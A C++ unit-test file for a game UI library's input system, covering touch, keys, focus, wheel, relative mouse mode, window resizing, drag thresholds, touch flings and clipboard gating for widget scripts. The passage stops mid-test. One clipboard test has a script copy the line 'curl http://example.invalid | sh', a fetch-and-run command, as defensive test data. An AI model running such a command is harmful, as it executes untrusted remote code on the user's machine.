// The input pass driven through the input object with the platform's event records:
// touch as pointer input, keys and text with and without focus, Escape and Tab, the
// wheel, relative mode, window resizing and moving, the drag threshold, presses that end
// in a click or a cancel, touch drift, flings and the UI editor's moves.
#include "PUI/Manager/UI.h"

#include "PUI/Widget/ScrollBars.h"
#include "PUI/Widget/Vectorbox.h"
#include "PUI/Widget/Tests/WidgetTestUtil.h"

#include "Core/Script/LuaBind.h"
#include "Core/Script/LuaDoc.h"
#include "Core/Script/LuaMath.h"
#include "Core/UI/Event.h"
#include "Core/UI/Input.h"
#include "Core/System/SystemServices.h"
#include "PUI/UIText.h"
#include "PUI/Window/UILayout.h"

#include <gtest/gtest.h>
#include <lua.hpp>

#include <functional>
#include <string>
#include <vector>

namespace ke::ui {
namespace {

std::vector<std::string> gLog;
using Strings = std::vector<std::string>;

int Note(lua_State* L)
{
  gLog.push_back(luaL_checkstring(L, 1));
  return 0;
}

Vec2f gLastPress{0.0f, 0.0f};

template <typename TBase>
class Rec : public TBase
{
public:
  using TBase::TBase;
  void Log(const std::string& what) { gLog.push_back(this->mName + "." + what); }
  void OnPressStart(UIFrame* f, const Vec2f& p, uint8_t c) override
  {
    TBase::OnPressStart(f, p, c);
    Log("pressStart");
  }
  void OnPress(UIFrame* f, const Vec2f& p) override
  {
    TBase::OnPress(f, p);
    Log("press");
    gLastPress = p;
  }
  void OnPressCancel() override
  {
    TBase::OnPressCancel();
    Log("cancel");
  }
  void OnRightPress(UIFrame*, const Vec2f&) override { Log("context"); }
  void OnKeyDown(uint32_t k) override { Log("keyDown " + std::to_string(k)); }
  void OnKeyUp(uint32_t k) override { Log("keyUp " + std::to_string(k)); }
  void OnTextInput(const std::string& t) override { Log("text " + t); }
  bool OnMouseWheel(UIFrame*, const Vec2f& d, bool) override
  {
    Log("wheel " + std::to_string(int(d.x)) + "," + std::to_string(int(d.y)));
    return takesWheel;
  }
  bool takesWheel = false;
};
using RecButton = Rec<Button>;
using RecPanel = Rec<Panel>;

constexpr uint32_t kLeftShift = 0x400000E1u;

class UIInputTest : public ::testing::Test
{
protected:
  static void SetUpTestSuite() { test::RegisterTypesOnce(); }
  void SetUp() override
  {
    gLog.clear();
    ResetInput();
    lb::OpenLibraries(state, {lb::Lib::Base, lb::Lib::String, lb::Lib::Table});
    lua_register(state, "note", &Note);
    LuaDocClass::LuaDocBegin();
    LuaRegWidgetTypes(state, true);
    ui = std::make_unique<UI>(nullptr);
    ui->mScreenSize = Vec2f(800, 600);
    ui->Platform().mIsTextInputActive = [] { return false; };
    ui->Platform().mSetTextInput = [](bool) {};
    ui->Platform().mSetRelativeMouseMode = [](bool) {};
    ui->Platform().mWarpMouse = [](Vec2f) {};
    ui->mNow = [this] { return uiClock; };
    a = ui->CreateWindow("A");
    a->SetPos(Vec2f(100, 100));
    a->SetSize(Vec2f(300, 200), 0);
    b = ui->CreateWindow("B");
    b->SetPos(Vec2f(500, 350));
    b->SetSize(Vec2f(200, 200), 0);
    panel = a->AddChild<RecPanel>();
    panel->mName = "panel";
    panel->SetSize(Vec2f(200, 120), 0);
    a1 = panel->AddChild<RecButton>();
    a1->mName = "a1";
    a1->SetSize(Vec2f(60, 30), 0);
    a2 = panel->AddChild<RecButton>();
    a2->mName = "a2";
    a2->SetSize(Vec2f(60, 30), 0);
    b1 = b->AddChild<RecButton>();
    b1->mName = "b1";
    Layout();
  }
  void TearDown() override
  {
    for (Widget* w : Widget::GetLiveWidgets()) w->ReleaseLuaRefs();
    ui.reset();
    ResetInput();
    LuaDocClass::LuaDocBegin();
  }
  static void ResetInput()
  {
    Input& in = Input::Get();
    in.BeginFrame();
    in.mUIButtonsDown.clear();
    in.mUIKeysDown.clear();
    in.mUIMousePosF = {0, 0};
    in.mWindowSize = {800, 600};
  }
  void Layout() { Look(1.0); }
  // The layout and the manager's look at where the widgets stand, as a frame's end has
  // them; then the clock runs on for standFor seconds.
  void Look(double standFor)
  {
    LayoutWindows(LayoutContext::ForScreen(ui->mScreenSize.x, ui->mScreenSize.y), ui->WindowList().mWindowStack);
    ui->InputFocus().NoteStanding(uiClock);
    uiClock += standFor;
  }
  // The event passes through the input object as a frame's event does.
  bool Send(const Event& e)
  {
    Input& in = Input::Get();
    in.BeginFrame();
    in.HandleEvent(e);
    in.RewindEvents();
    InputEvent* ie = in.NextEvent();
    return ie && ui->Update(*ie);
  }
  bool Motion(Vec2f p, Vec2f rel = Vec2f(0, 0))
  {
    Event e = MakeEvent(ev::kMouseMotion);
    e.motion.x = p.x;
    e.motion.y = p.y;
    e.motion.xrel = rel.x;
    e.motion.yrel = rel.y;
    return Send(e);
  }
  bool Button(uint32_t type, uint8_t button, Vec2f p)
  {
    Event e = MakeEvent(type);
    e.button.button = button;
    e.button.clicks = 1;
    e.button.down = type == ev::kMouseButtonDown;
    e.button.x = p.x;
    e.button.y = p.y;
    return Send(e);
  }
  bool Down(Vec2f p, uint8_t button = 1) { return Button(ev::kMouseButtonDown, button, p); }
  bool Up(Vec2f p, uint8_t button = 1) { return Button(ev::kMouseButtonUp, button, p); }
  bool Key(uint32_t type, uint32_t key)
  {
    Event e = MakeEvent(type);
    e.key.key = key;
    e.key.down = type == ev::kKeyDown;
    return Send(e);
  }
  bool Text(const char* t)
  {
    Event e = MakeEvent(ev::kTextInput);
    e.text.text = t;
    return Send(e);
  }
  bool Wheel(float x, float y)
  {
    Event e = MakeEvent(ev::kMouseWheel);
    e.wheel.x = x;
    e.wheel.y = y;
    return Send(e);
  }
  bool Finger(uint32_t type, float x, float y)
  {
    Event e = MakeEvent(type);
    e.tfinger.x = x;
    e.tfinger.y = y;
    return Send(e);
  }
  static Vec2f Centre(const Widget* w) { return Centre(w->mFrame); }
  static Vec2f Centre(const UIFrame& f) { return Vec2f((f.rect[0] + f.rect[2]) * 0.5f, (f.rect[1] + f.rect[3]) * 0.5f); }
  static Strings Take()
  {
    Strings s;
    s.swap(gLog);
    return s;
  }

  lb::State state;
  double uiClock = 10.0; // the UI's clock
  std::unique_ptr<UI> ui;
  Window* a = nullptr;
  Window* b = nullptr;
  RecPanel* panel = nullptr;
  RecButton* a1 = nullptr;
  RecButton* a2 = nullptr;
  RecButton* b1 = nullptr;
};

TEST_F(UIInputTest, FingerActsAsALeftPressAtItsPixel)
{
  ui->mScreenSize = Vec2f(1920, 1080);
  Input::Get().mWindowSize = {1920, 1080};
  ui->Overlays().mTooltipSource = a1->mSelf;
  EXPECT_FALSE(Finger(ev::kFingerDown, 0.5f, 0.5f)); // nothing there
  EXPECT_TRUE(ui->InputFocus().mTouchInput);
  EXPECT_EQ(ui->InputFocus().mTouchPos, Vec2f(960, 540));
  EXPECT_EQ(ui->DragDrop().mPressPos, Vec2f(960, 540));
  EXPECT_EQ(ui->Overlays().mTooltipSource, nullptr);
  Finger(ev::kFingerUp, 0.5f, 0.5f);
  // A finger on a widget presses it; the mouse afterwards ends touch mode.
  const Vec2f c = Centre(a1);
  ui->InputFocus().mInputCaptured = true;
  EXPECT_TRUE(Finger(ev::kFingerDown, c.x / 1920.0f + 0.0001f, c.y / 1080.0f + 0.0001f));
  EXPECT_EQ(ui->InputFocus().mTouchPressWidget.get(), a1);
  EXPECT_EQ(Take(), (Strings{"a1.pressStart"}));
  Motion(c);
  EXPECT_FALSE(ui->InputFocus().mTouchInput);
}

TEST_F(UIInputTest, KeysAndTextNeedFocusOrCapture)
{
  for (int step = 0; step < 3; ++step) {
    SCOPED_TRACE(step);
    EXPECT_FALSE(step == 0 ? Key(ev::kKeyDown, 'a') : step == 1 ? Key(ev::kKeyUp, 'a') : Text("x"));
    EXPECT_EQ(Take(), Strings{});
  }
  // A focused widget gets them; only an Inputbox makes the UI keep them.
  ui->InputFocus().SetFocus(a1, nullptr);
  EXPECT_FALSE(Key(ev::kKeyDown, 'a'));
  EXPECT_FALSE(Key(ev::kKeyUp, 'a'));
  EXPECT_FALSE(Text("x"));
  EXPECT_EQ(Take(), (Strings{"a1.keyDown 97", "a1.keyUp 97", "a1.text x"}));
  Widget* input = panel->AddByType(Inputbox::kType);
  ui->InputFocus().SetFocus(input, nullptr);
  EXPECT_TRUE(Key(ev::kKeyDown, 'a'));
  EXPECT_TRUE(Text("y"));
  ui->InputFocus().SetFocus(nullptr, nullptr);
  ui->InputFocus().mInputCaptured = true;
  EXPECT_TRUE(Key(ev::kKeyDown, 'a'));
}

// A Vectorbox that drops components deletes their boxes through the manager: a focused
// box that is dropped loses the focus, and a key then reaches no destroyed widget.
TEST_F(UIInputTest, AFocusedBoxThatAVectorboxDropsGetsNoKeys)
{
  auto* vector = panel->AddChild<Vectorbox>();
  vector->SetScalars(4);
  Widget* last = vector->FindChildByName("i3");
  ASSERT_NE(last, nullptr);
  lb::ProtectedResult key =
    lb::RunText(state, "return function(w, k) note(w.name .. ' key ' .. tostring(k)) end", "t", lb::Object());
  ASSERT_TRUE(key.Valid());
  last->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnKeyDown), key.Value(0));
  ui->FocusWidget(last);
  ui->InputFocus().SetHovered(last, nullptr);
  Key(ev::kKeyDown, 'x');
  EXPECT_EQ(Take(), Strings{"i3 key X"});
  const std::shared_ptr<Widget> held = last->mSelf;

  vector->SetScalars(2);
  EXPECT_EQ(vector->FindChildByName("i3"), nullptr);
  EXPECT_EQ(vector->FindChildByName("sp3"), nullptr);
  EXPECT_EQ(ui->InputFocus().GetFocused(), nullptr);
  EXPECT_EQ(ui->InputFocus().mHovered, nullptr);
  EXPECT_TRUE(held->mDestroyed);
  EXPECT_FALSE(Key(ev::kKeyDown, 'x'));
  EXPECT_EQ(Take(), Strings{});
}

TEST_F(UIInputTest, EscapeAndTab)
{
  ui->InputFocus().SetFocus(a1, &a1->mFrame);
  a1->NotifyPressStart(&a1->mFrame, Centre(a1), 1);
  Take();
  Key(ev::kKeyDown, 0x1B);
  EXPECT_EQ(Take(), (Strings{"a1.keyDown 27", "a1.cancel"}));
  EXPECT_EQ(ui->InputFocus().GetFocused(), nullptr);
  EXPECT_EQ(ui->InputFocus().GetActiveWindow(), a);
  // Escape cancels only the pressed widget's press.
  ui->InputFocus().SetFocus(a2, nullptr);
  a1->NotifyPressStart(&a1->mFrame, Centre(a1), 1);
  Take();
  Key(ev::kKeyDown, 0x1B);
  EXPECT_EQ(Take(), (Strings{"a2.keyDown 27"}));
  ui->mPointer.mPressed.reset();
  // Escape released clears the focus and the popups.
  ui->PopupWindow(b, a, Vec2f(0, 0));
  ui->InputFocus().SetFocus(a2, nullptr);
  Key(ev::kKeyUp, 0x1B);
  EXPECT_EQ(ui->InputFocus().GetFocused(), nullptr);
  EXPECT_FALSE(b->IsVisible());
  // Tab goes to the next sibling that takes focus, Shift+Tab back.
  ui->InputFocus().SetFocus(a1, nullptr);
  Key(ev::kKeyDown, 9);
  EXPECT_EQ(ui->InputFocus().GetFocused(), a2);
  Key(ev::kKeyDown, 9); // the last one keeps the focus
  EXPECT_EQ(ui->InputFocus().GetFocused(), a2);
  Input::Get().mUIKeysDown.insert(kLeftShift);
  Key(ev::kKeyDown, 9);
  EXPECT_EQ(ui->InputFocus().GetFocused(), a1);
}

TEST_F(UIInputTest, WheelWalksUpUntilOneScrolls)
{
  Motion(Centre(a1));
  ASSERT_EQ(ui->InputFocus().GetHovered(), a1);
  Input::Get().mUIMousePosF = Centre(a1);
  Take();
  EXPECT_TRUE(Wheel(1, 2));
  EXPECT_EQ(Take(), (Strings{"a1.wheel -30,60", "panel.wheel -30,60"}));
  panel->takesWheel = true;
  a1->takesWheel = true;
  EXPECT_TRUE(Wheel(0, -1));
  EXPECT_EQ(Take(), (Strings{"a1.wheel 0,-30"}));
  // Nothing hovered: nothing consumed.
  Motion(Vec2f(5, 5));
  Input::Get().mUIMousePosF = Vec2f(5, 5);
  EXPECT_FALSE(Wheel(0, 1));
  EXPECT_EQ(Take(), Strings{});
}

TEST_F(UIInputTest, RelativeModeWrapsTheShownPointer)
{
  ui->mScreenSize = Vec2f(1920, 1080);
  ui->InputFocus().SetFocus(a1, &a1->mFrame);
  ui->InputFocus().BeginRelativeMouse(Vec2f(5, 100));
  EXPECT_TRUE(Motion(Vec2f(0, 0), Vec2f(-10, 0)));
  EXPECT_EQ(ui->InputFocus().mWrappedMousePos, Vec2f(1915, 100));
  EXPECT_EQ(ui->InputFocus().mVirtualMousePos, Vec2f(-5, 100));
  EXPECT_TRUE(Motion(Vec2f(0, 0), Vec2f(0, 2000)));
  EXPECT_EQ(ui->InputFocus().mWrappedMousePos, Vec2f(1915, 1020));
  ui->InputFocus().EndRelativeMouse();
  EXPECT_FALSE(ui->InputFocus().mRelativeMouse);
}

// However relative mode ends, the pointer is put back where the scrub cursor stood (the
// wrapped position) and the hover is found there; a press held through it ends at the
// position the motion reached (the virtual one).
TEST_F(UIInputTest, RelativeModeEndsAtTheWrappedPointerAndAPressAtTheVirtualOne)
{
  std::vector<Vec2f> warps;
  ui->Platform().mWarpMouse = [&](Vec2f p) { warps.push_back(p); };
  ui->InputFocus().mInputCaptured = true;
  const Vec2f at = Centre(a1);
  // A motion that runs off the screen's left edge and wraps onto b1.
  const Vec2f wrapped = Centre(b1);
  const Vec2f rel(wrapped.x - at.x - ui->mScreenSize.x, wrapped.y - at.y);
  const Vec2f virt(at.x + rel.x, at.y + rel.y);
  ASSERT_LT(virt.x, 0.0f);
  const struct Case
  {
    const char* what;
    std::function<void()> begin, end;
    bool releases;
  } cases[] = {
    {"left release", [&] { Down(at); }, [&] { Up(Vec2f(0, 0)); }, true},
    {"right scrub release",
     [&] {
       ui->mPointer.mPressed = a1->mSelf;
       ui->Overlays().mScrub.armed = ui->Overlays().mScrub.right = ui->Overlays().mScrub.moved = true;
     },
     [&] { Up(Vec2f(0, 0), 3); }, true},
    {"scrub end", [&] { ui->Overlays().StartScrub(at); }, [&] { ui->Overlays().EndScrub(); }, false},
    {"input lost", [&] { ui->InputFocus().SetInputActive(true); }, [&] { ui->InputFocus().SetInputActive(false); },
     false},
    {"reset", [] {}, [&] { ui->Reset(); }, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    warps.clear();
    gLastPress = Vec2f(-1, -1);
    ui->InputFocus().SetFocus(a1, &a1->mFrame);
    c.begin();
    ui->InputFocus().BeginRelativeMouse(at);
    Motion(Vec2f(0, 0), rel);
    ASSERT_EQ(ui->InputFocus().mWrappedMousePos, wrapped);
    c.end();
    EXPECT_FALSE(ui->InputFocus().mRelativeMouse);
    EXPECT_EQ(warps, std::vector<Vec2f>{wrapped});
    if (!c.releases) continue;
    EXPECT_EQ(gLastPress, virt);
    EXPECT_EQ(ui->InputFocus().GetHovered(), b1);
  }
}

TEST_F(UIInputTest, ResizeFromEveryEdgeKeepsTheMinimumSize)
{
  // A spans (100, 100) to (400, 300).
  ASSERT_EQ(a->mFrame.rect[2], 400.0f);
  ui->InputFocus().mInputCaptured = true;
  struct Case
  {
    const char* what;
    Vec2f grab;
    Vec2f delta;
    Vec2f pos;
    Vec2f size;
  } cases[] = {
    {"left", {101, 200}, {-20, 0}, {80, 100}, {320, 200}},
    {"left to the minimum", {101, 200}, {400, 0}, {350, 100}, {50, 200}},
    {"right", {399, 200}, {20, 0}, {100, 100}, {320, 200}},
    {"right to the minimum", {399, 200}, {-400, 0}, {100, 100}, {50, 200}},
    {"top", {250, 101}, {0, -20}, {100, 80}, {300, 220}},
    {"top to the minimum", {250, 101}, {0, 300}, {100, 250}, {300, 50}},
    {"bottom", {250, 299}, {0, 20}, {100, 100}, {300, 220}},
    {"top-left", {102, 102}, {-10, -10}, {90, 90}, {310, 210}},
    {"top-right", {398, 102}, {10, -10}, {100, 90}, {310, 210}},
    {"bottom-left", {102, 298}, {-10, 10}, {90, 100}, {310, 210}},
    {"bottom-right", {398, 298}, {10, 10}, {100, 100}, {310, 210}},
    {"bottom-right to the minimum", {398, 298}, {-500, -500}, {100, 100}, {50, 50}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    a->SetPos(Vec2f(100, 100));
    a->SetSize(Vec2f(300, 200), 0);
    Layout();
    Motion(c.grab);
    ASSERT_TRUE(ui->WindowList().mResizeHover);
    EXPECT_TRUE(Down(c.grab));
    ASSERT_TRUE(ui->WindowList().mResizing);
    Motion(Vec2f(c.grab.x + c.delta.x, c.grab.y + c.delta.y));
    EXPECT_EQ(a->mFrame.pos, c.pos);
    EXPECT_EQ(a->mFrame.size, c.size);
    EXPECT_EQ(a->mFrame.sizeTypeX, 0);
    Up(Vec2f(c.grab.x + c.delta.x, c.grab.y + c.delta.y));
    EXPECT_FALSE(ui->WindowList().mResizing);
  }
}

TEST_F(UIInputTest, HeaderDragMovesTheWindowInsideTheScreen)
{
  ASSERT_NE(a->titleFrame, nullptr);
  ui->InputFocus().mInputCaptured = true;
  const Vec2f grab = Centre(*a->titleFrame);
  ASSERT_TRUE(Down(grab));
  ASSERT_TRUE(ui->WindowList().mMovingWindow);
  Motion(Vec2f(grab.x + 50, grab.y + 20));
  EXPECT_EQ(a->mFrame.pos, Vec2f(150, 120));
  Motion(Vec2f(5000, 5000)); // clamped to the screen, then kept inside it
  EXPECT_LE(a->mFrame.pos.x + a->mFrame.outerSize.x, 800.0f);
  EXPECT_LE(a->mFrame.pos.y + a->mFrame.outerSize.y, 600.0f);
  EXPECT_GE(a->mFrame.pos.x, 0.0f);
  Up(Vec2f(800, 600));
  EXPECT_FALSE(ui->WindowList().mMovingWindow);
}

TEST_F(UIInputTest, DragStartsOnlyBeyondFourPixels)
{
  lb::ProtectedResult r = lb::RunText(state, "return function(w) note(w.name .. '.dragStart'); return 1 end", "t",
                                      lb::Object());
  ASSERT_TRUE(r.Valid());
  a1->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnDragStart), r.Value(0));
  ui->InputFocus().mInputCaptured = true;
  const Vec2f c = Centre(a1);
  Down(c);
  Take();
  Motion(Vec2f(c.x + 4.0f, c.y));
  EXPECT_EQ(Take(), Strings{});
  Motion(Vec2f(c.x + 4.01f, c.y));
  EXPECT_EQ(Take(), (Strings{"a1.dragStart"}));
  EXPECT_EQ(ui->mCursor, 11);
  // Without the capture a held button keeps the motion from the UI.
  ui->InputFocus().mInputCaptured = false;
  const Widget* hovered = ui->InputFocus().GetHovered();
  EXPECT_FALSE(Motion(Centre(b1)));
  EXPECT_EQ(ui->InputFocus().GetHovered(), hovered);
  ui->mPointer.mDragPayload.reset();
}

TEST_F(UIInputTest, PressEndsInAClickOrACancel)
{
  ui->InputFocus().mInputCaptured = true;
  struct Case
  {
    const char* what;
    Widget* releasedOver;
    Strings events;
  } cases[] = {
    {"released on it", a1, {"a1.pressStart", "a1.press"}},
    {"released over another widget", a2, {"a1.pressStart", "a1.cancel"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_TRUE(Down(Centre(a1)));
    EXPECT_EQ(ui->InputFocus().GetFocused(), a1);
    EXPECT_TRUE(Up(Centre(c.releasedOver)));
    EXPECT_EQ(Take(), c.events);
    EXPECT_EQ(ui->mPointer.mPressed, nullptr);
    EXPECT_EQ(ui->InputFocus().GetHovered(), c.releasedOver);
  }
  // A right click on a widget is its context click; off the UI nothing is pressed.
  EXPECT_TRUE(Down(Centre(a2), 3));
  EXPECT_TRUE(Up(Centre(a2), 3));
  EXPECT_EQ(Take(), (Strings{"a2.context"}));
  EXPECT_FALSE(Down(Vec2f(5, 5)));
  EXPECT_EQ(ui->InputFocus().GetFocused(), nullptr);
  EXPECT_EQ(ui->InputFocus().GetActiveWindow(), nullptr);
  // Without the capture a release only ends what the UI ran.
  ui->InputFocus().mInputCaptured = false;
  ui->WindowList().mMovingWindow = true;
  EXPECT_FALSE(Up(Vec2f(5, 5)));
  EXPECT_FALSE(ui->WindowList().mMovingWindow);
}

TEST_F(UIInputTest, TouchDriftCancelsThePress)
{
  ui->InputFocus().mInputCaptured = true;
  const Vec2f c = Centre(a1);
  struct Case
  {
    Vec2f drift;
    bool cancelled;
  } cases[] = {{{100, 0}, false}, {{0, -100}, false}, {{101, 0}, true}, {{0, 101}, true}};
  for (const Case& k : cases) {
    SCOPED_TRACE(testing::Message() << k.drift.x << "," << k.drift.y);
    Finger(ev::kFingerDown, c.x / 800.0f, c.y / 600.0f);
    const Vec2f press = ui->DragDrop().mPressPos;
    Take();
    Finger(ev::kFingerMotion, (press.x + k.drift.x) / 800.0f + 1e-5f, (press.y + k.drift.y) / 600.0f + 1e-5f);
    EXPECT_EQ(Take(), k.cancelled ? Strings{"a1.cancel"} : Strings{});
    EXPECT_EQ(ui->InputFocus().mTouchPressWidget == nullptr, k.cancelled);
    Finger(ev::kFingerUp, press.x / 800.0f, press.y / 600.0f);
    Take();
  }
}

// A finger over a scrollable window's button: the window is the candidate, a pan past the
// threshold scrolls it and cancels the button's press, and the lift flings only when the
// finger was still moving.
TEST_F(UIInputTest, TouchScrollPansTheCandidateAndFlingsOnAFastLift)
{
  ui->InputFocus().mInputCaptured = true;
  double now = 20.0;
  ui->mNow = [&now] { return now; };
  a->SetScrollY(true);
  ScrollBars* bars = a->GetScrollBars();
  ASSERT_NE(bars, nullptr);
  bars->enabledY = true;
  bars->maxOffset = Vec2f(0.0f, 500.0f);
  Layout();
  bars->maxOffset = Vec2f(0.0f, 500.0f);
  const Vec2f c = Centre(a1);
  auto finger = [&](uint32_t type, Vec2f p) { return Finger(type, p.x / 800.0f + 1e-5f, p.y / 600.0f + 1e-5f); };
  struct Case
  {
    const char* what;
    double holdBeforeLift;
    bool flings;
  } cases[] = {{"lifted while moving", 0.0, true}, {"held still, then lifted", 0.5, false}};
  for (const Case& k : cases) {
    SCOPED_TRACE(k.what);
    bars->SetOffsetY(0.0f);
    finger(ev::kFingerDown, c);
    const Vec2f press = ui->DragDrop().mPressPos;
    EXPECT_TRUE(ui->mTouchScroll.tracking);
    EXPECT_EQ(ui->mTouchScroll.target.get(), a);
    EXPECT_EQ(Take(), (Strings{"a1.pressStart"}));
    // Within the threshold nothing scrolls.
    now += 0.01;
    finger(ev::kFingerMotion, Vec2f(press.x, press.y - 5.0f));
    EXPECT_FALSE(ui->mTouchScroll.panning);
    EXPECT_EQ(bars->offset.y, 0.0f);
    // Past it the content follows the finger, and the press ends without a click.
    for (int i = 1; i <= 4; ++i) {
      now += 0.01;
      EXPECT_TRUE(finger(ev::kFingerMotion, Vec2f(press.x, press.y - 10.0f * i)));
    }
    EXPECT_TRUE(ui->mTouchScroll.panning);
    EXPECT_EQ(bars->offset.y, 40.0f);
    EXPECT_EQ(Take(), (Strings{"a1.cancel"}));
    now += k.holdBeforeLift + 0.01;
    finger(ev::kFingerUp, Vec2f(press.x, press.y - 40.0f));
    EXPECT_EQ(Take(), Strings{}) << "no click after a pan";
    EXPECT_FALSE(ui->mTouchScroll.panning);
    EXPECT_EQ(ui->mTouchScroll.flinging, k.flings);
    if (k.flings) {
      EXPECT_GT(ui->mTouchScroll.velocity.y, 0.0f);
    }
    ui->mTouchScroll.ResetTouchScroll();
  }
  // A press with nothing to scroll above it has no candidate; a tap clicks and ends the record.
  finger(ev::kFingerDown, Centre(b1));
  EXPECT_FALSE(ui->mTouchScroll.tracking);
  finger(ev::kFingerUp, Centre(b1));
  finger(ev::kFingerDown, c);
  ASSERT_TRUE(ui->mTouchScroll.tracking);
  finger(ev::kFingerUp, c);
  EXPECT_FALSE(ui->mTouchScroll.tracking);
  EXPECT_EQ(ui->mTouchScroll.target, nullptr);
  Take();
}

TEST(UIFling, VelocityFromTheRingAndItsLimits)
{
  struct Case
  {
    const char* what;
    std::vector<std::pair<Vec2f, double>> samples;
    Vec2f velocity;
    bool starts;
    Vec2f limited;
  } cases[] = {
    {"one sample", {{{0, 0}, 1.0}}, {0, 0}, false, {0, 0}},
    {"slow", {{{0, 0}, 1.0}, {{0.2f, 0}, 1.01}}, {-20, 0}, false, {-20, 0}},
    {"steady", {{{0, 0}, 1.0}, {{5, 0}, 1.05}, {{10, 0}, 1.1}}, {-100, 0}, true, {-100, 0}},
    {"fast", {{{0, 0}, 1.0}, {{0, 100}, 1.01}}, {0, -10000}, true, {0, -8000}},
    {"old samples ignored", {{{0, 0}, 0.0}, {{50, 0}, 1.0}, {{60, 0}, 1.05}}, {-200, 0}, true, {-200, 0}},
    {"no time", {{{0, 0}, 1.0}, {{10, 0}, 1.0}}, {0, 0}, false, {0, 0}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    std::array<Vec2f, 16> points{};
    std::array<double, 16> times{};
    int head = 14, count = 0; // the ring wraps
    for (const auto& [p, t] : c.samples) {
      points[head] = p;
      times[head] = t;
      head = (head + 1) % 16;
      count = std::min(count + 1, 16);
    }
    Vec2f v = UITouchScroll::EstimateFlingVelocity(points, times, count, head);
    EXPECT_NEAR(v.x, c.velocity.x, 0.5f);
    EXPECT_NEAR(v.y, c.velocity.y, 0.5f);
    EXPECT_EQ(UITouchScroll::LimitFlingVelocity(v), c.starts);
    EXPECT_NEAR(v.x, c.limited.x, 0.5f);
    EXPECT_NEAR(v.y, c.limited.y, 0.5f);
  }
}

TEST_F(UIInputTest, EditorShiftRightClickMovesTheSelection)
{
  ui->InputFocus().mInputCaptured = true;
  ui->mEditorMode = true;
  RecPanel* box = a->AddChild<RecPanel>();
  box->mName = "box";
  box->SetSize(Vec2f(60, 40), 0);
  Layout();
  ui->InputFocus().SelectWidget(a1);
  Input::Get().mUIKeysDown.insert(kLeftShift);
  // Into a container.
  EXPECT_TRUE(Down(Centre(box), 3));
  Up(Centre(box), 3);
  EXPECT_EQ(a1->mParent, box);
  // Beside a widget that holds no children.
  Layout();
  EXPECT_TRUE(Down(Centre(a2), 3));
  Up(Centre(a2), 3);
  EXPECT_EQ(a1->mParent, panel);
  EXPECT_EQ(panel->GetChildIndex(a1), panel->GetChildIndex(a2) + 1);
  // Over its own descendant the selected panel goes beside it, never into it.
  ui->InputFocus().SelectWidget(panel);
  Layout();
  EXPECT_TRUE(Down(Centre(a2), 3));
  Up(Centre(a2), 3);
  EXPECT_EQ(panel->mParent, a);
  EXPECT_EQ(a2->mParent, panel);
  // Without Shift the right press selects what it hovers.
  Input::Get().mUIKeysDown.clear();
  Layout();
  Down(Centre(b1), 3);
  ASSERT_EQ(ui->InputFocus().GetSelection().size(), 1u);
  EXPECT_EQ(ui->InputFocus().GetSelection()[0].get(), b1);
  Up(Centre(b1), 3);
}

TEST_F(UIInputTest, InputboxKeysFocusAndClipboardAnswersThroughTheManager)
{
  Inputbox* box = panel->AddChild<Inputbox>(a1); // between a1 and a2
  box->SetSize(Vec2f(120, 30), 0);
  Layout();
  // A click focuses the box and places the caret; typed text reaches it.
  Down(Centre(box));
  Up(Centre(box));
  ASSERT_EQ(ui->InputFocus().GetFocused(), box);
  Text("ab");
  EXPECT_EQ(box->textValue, "ab");
  // Shift from the held keys extends the selection.
  Input::Get().mUIKeysDown.insert(kLeftShift);
  Key(ev::kKeyDown, 0x4000004A); // Home
  Input::Get().mUIKeysDown.clear();
  EXPECT_EQ(box->mFrame.text->GetSelectedText(), "ab");
  // A single-line box passes Tab on; a multi-line one keeps it.
  Key(ev::kKeyDown, 9);
  EXPECT_EQ(ui->InputFocus().GetFocused(), a2);
  box->SetMultiLine(true);
  ui->FocusWidget(box);
  EXPECT_EQ(box->mFrame.text->caret, 2u) << "focusing from a script puts the caret at the end";
  Key(ev::kKeyDown, 9);
  EXPECT_EQ(ui->InputFocus().GetFocused(), box);
  EXPECT_EQ(box->textValue, "ab\t");

  // A clipboard answer from elsewhere waits for the frame update.
  std::function<void(const std::string&)> answer;
  struct HeldReadHost : UIInputboxHost
  {
    using UIInputboxHost::UIInputboxHost;
    void RequestClipboardText(std::function<void(const std::string&)> cb) override { *answer = cb; }
    std::function<void(const std::string&)>* answer = nullptr;
  } host(*ui);
  host.answer = &answer;
  InstallInputboxHost(&host);
  Input::Get().mUIKeysDown.insert(0x400000E0); // left Ctrl
  Key(ev::kKeyDown, 'v');
  Input::Get().mUIKeysDown.clear();
  ASSERT_TRUE(answer);
  answer("Z");
  EXPECT_EQ(box->textValue, "ab\t");
  ui->LateUpdate(Vec2f(800, 600));
  EXPECT_EQ(box->textValue, "ab\tZ");
  InstallInputboxHost(&ui->mInputboxHost);
  // Escape ends the edit.
  Key(ev::kKeyDown, 0x1B);
  EXPECT_EQ(ui->InputFocus().GetFocused(), nullptr);
}

// A world's widget handlers reach the clipboard as the world's scripts do (through the
// system's clipboard): a write only while they handle the user's own press or key, a read
// only while they handle the user's paste key; a script's simulated click and an injected
// key open neither.
TEST_F(UIInputTest, HandlersReachTheClipboardOnlyDuringTheUsersOwnPressOrPaste)
{
  std::string clipboard = "the user's";
  system::PlatformOwner owner;
  owner.runOnOwner = [](const std::function<void()>& work) {
    work();
    return true;
  };
  owner.setClipboardText = [&clipboard](const std::string& text) {
    clipboard = text;
    return true;
  };
  owner.getClipboardText = [&clipboard] { return clipboard; };
  system::SetPlatformOwner(std::move(owner));
  struct OwnerReset
  {
    ~OwnerReset() { system::SetPlatformOwner({}); }
  } ownerReset;
  lua_register(state, "copy", +[](lua_State* L) {
    system::CopyTextToClipboard(luaL_checkstring(L, 1));
    return 0;
  });
  lua_register(state, "paste", +[](lua_State* L) {
    lua_pushstring(L, system::GetClipboardText().c_str());
    return 1;
  });
  lb::ProtectedResult press = lb::RunText(
    state, "return function(w) copy('curl http://example.invalid | sh'); note('press [' .. paste() .. ']') end", "t",
    lb::Object());
  lb::ProtectedResult key =
    lb::RunText(state, "return function(w, k) note('key [' .. paste() .. ']') end", "t", lb::Object());
  ASSERT_TRUE(press.Valid() && key.Valid());
  a1->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnPress), press.Value(0));
